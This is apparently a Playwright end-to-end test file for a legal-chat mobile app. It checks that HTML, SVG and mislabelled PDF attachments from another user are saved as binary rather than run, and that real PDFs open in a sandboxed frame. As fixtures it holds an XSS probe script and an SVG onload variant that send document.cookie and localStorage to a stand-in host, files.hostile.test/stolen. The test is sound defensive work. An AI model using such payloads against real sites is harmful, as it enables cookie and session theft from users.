/*
 * Checks what the app does with files it did not make itself, and with the Word file it offers for
 * an answer. For the cards, a routed host serves the bodies, the local server delivers them as
 * chat messages, and the test taps each card and compares downloads, viewer and recorded outcomes.
 * Each test makes its own browser context, so routes, storage and the number of open pages belong
 * to it alone, and closes it at the end.
 */
import type { BrowserContext, Download } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { useHarness } from './harness'
import { AssistantTab } from './pages/chat'
import { LawyerChatPage } from './pages/lawyerChat'
import { devControl, signedInPhone } from './pages/signIn'

// Documents another user sends, served by a hostile host that names them HTML or SVG and
// lets any origin read them: tapping the card must run nothing of theirs in the app's
// origin. The probe writes what it can read into the app's storage; it must never run.

const h = useHarness()

const ZHANG = { account: 'demo', userId: '10001' }
const LAWYER = '10008'
const HOST = 'http://files.hostile.test'
/**
 * Leaves two separate traces if it runs, a key in the storage and a request to the host, and the
 * test looks for both.
 */
const PROBE = `<script>try { localStorage.setItem('probe', 'ran ' + JSON.stringify(localStorage)) } catch (e) {} ; fetch('${HOST}/stolen?' + encodeURIComponent(document.cookie + JSON.stringify(localStorage)))</script>`

/**
 * The declared type and the file name disagree on purpose. Both PDF names are served as text/html,
 * but only real.pdf has a body that begins with %PDF, so the two can be told apart by content
 * alone.
 */
const SERVED: Record<string, { type: string; body: string }> = {
  '/probe.html': { type: 'text/html', body: `<!doctype html><html><body>${PROBE}</body></html>` },
  '/probe.svg': { type: 'image/svg+xml', body: `<svg xmlns="http://www.w3.org/2000/svg" onload="localStorage.setItem('probe','svg')">${PROBE.replace('<script>', '<script><![CDATA[').replace('</script>', ']]></script>')}</svg>` },
  '/合同.pdf': { type: 'text/html', body: `<html>${PROBE}</html>` },
  '/real.pdf': { type: 'text/html', body: '%PDF-1.4\n1 0 obj <<>> endobj\ntrailer <<>>\n%%EOF\n' },
}

/**
 * Answers every request to the host from the table above and notes each path, including unknown
 * ones, which get an empty 404. The returned array keeps filling after the function has returned,
 * so it can be read at the end of the test. The route is set on the context and so covers every
 * page opened in it.
 */
async function hostileHost(context: BrowserContext): Promise<string[]> {
  const asked: string[] = []
  await context.route(HOST + '/**', (route) => {
    const path = decodeURIComponent(new URL(route.request().url()).pathname)
    asked.push(path)
    const hit = SERVED[path]
    return route.fulfill({ status: hit ? 200 : 404, contentType: hit?.type ?? 'text/plain', headers: { 'Access-Control-Allow-Origin': '*' }, body: hit?.body ?? '' })
  })
  return asked
}

describe('a document card from another user', () => {
  it.each(['android', 'ios'] as const)('on %s: HTML and SVG are saved, never run; a PDF shows in a frame of no origin', async (platform) => {
    const context = await h.newContext()
    const asked = await hostileHost(context)
    const { page } = await signedInPhone(h, { ...ZHANG, platform, context })
    for (const name of Object.keys(SERVED)) {
      // encodeURI turns the Chinese name into percent codes for the address, and the route decodes
      // them again before its lookup. The shown name is the path without its leading slash.
      await devControl(h, '/__devserver/qhIm/send', { from: LAWYER, to: ZHANG.userId, msgType: 4, content: { url: HOST + encodeURI(name), fileName: name.slice(1), fileSize: '1 KB' } })
    }
    const chat = await LawyerChatPage.open(page, { toUserId: LAWYER, title: '吴律师', toUserName: 'lawyer2' })
    const cards = chat.root.getByTestId('lawyer-chat-file')
    await expect.poll(() => cards.count(), { timeout: 15000 }).toBe(4)

    const downloads: Download[] = []
    // The listener is in place before the first tap, so no download can slip by unnoticed.
    page.on('download', (d) => downloads.push(d))
    const pagesBefore = context.pages().length
    for (const name of ['probe.html', 'probe.svg', '合同.pdf']) {
      await cards.filter({ hasText: name }).click()
      await expect.poll(() => downloads.map((d) => d.suggestedFilename()), { timeout: 15000 }).toContain(name)
    }
    await cards.filter({ hasText: 'real.pdf' }).click()
    const frame = page.locator('.qh-document-viewer iframe')
    await frame.waitFor({ timeout: 15000 })
    // An empty sandbox attribute applies every restriction, so scripts are off and the frame gets
    // an opaque origin. A missing attribute would read as null and fail here.
    expect(await frame.getAttribute('sandbox')).toBe('')
    // The three saved files carry a neutral binary type whatever the host declared, and only the
    // file with a PDF body is shown.
    expect(await page.evaluate(() => window.__qh!.bridges.documents.simulate.outcomes().map((o: any) => [o.name, o.shown, o.type]))).toEqual([
      ['probe.html', null, 'application/octet-stream'],
      ['probe.svg', null, 'application/octet-stream'],
      ['合同.pdf', null, 'application/octet-stream'],
      ['real.pdf', 'pdf', 'application/pdf'],
    ])

    // Give a script the time it would need, then look for its traces.
    await page.waitForTimeout(500)
    expect(await page.evaluate(() => localStorage.getItem('probe'))).toBeNull()
    expect(asked.filter((p) => p === '/stolen')).toEqual([])
    expect(context.pages()).toHaveLength(pagesBefore)
    await page.getByRole('button', { name: '关闭' }).click()
    await expect.poll(() => page.locator('.qh-document-viewer').count()).toBe(0)
    await context.close()
  })
})

describe('下载 of an answer', () => {
  it('saves the Word document under its name with ".docx", and opens no window', async () => {
    const context = await h.newContext()
    const { page } = await signedInPhone(h, { ...ZHANG, context })
    const tab = await AssistantTab.shown(page)
    const answer = await tab.ask('公司拖欠工资怎么办')
    await answer.waitForEnd()
    const pagesBefore = context.pages().length
    // Waiting starts together with the click, because a download event fired before anyone waits
    // for it would be lost.
    const [download] = await Promise.all([page.waitForEvent('download', { timeout: 15000 }), answer.bubble.getByRole('button', { name: '下载', exact: true }).click()])
    const words: { url: string; chatId: string }[] = h.server.state.area('files').words
    // The expected name is the last part of the address the server stored, with its percent codes
    // decoded.
    expect(download.suggestedFilename()).toBe(decodeURIComponent(words[0].url.split('/').pop()!))
    expect(download.suggestedFilename()).toMatch(/^\d+\.docx$/)
    // Leaves time for a window that might open late, so that the page count below means something.
    await page.waitForTimeout(300)
    expect(context.pages()).toHaveLength(pagesBefore)
    await context.close()
  })
})
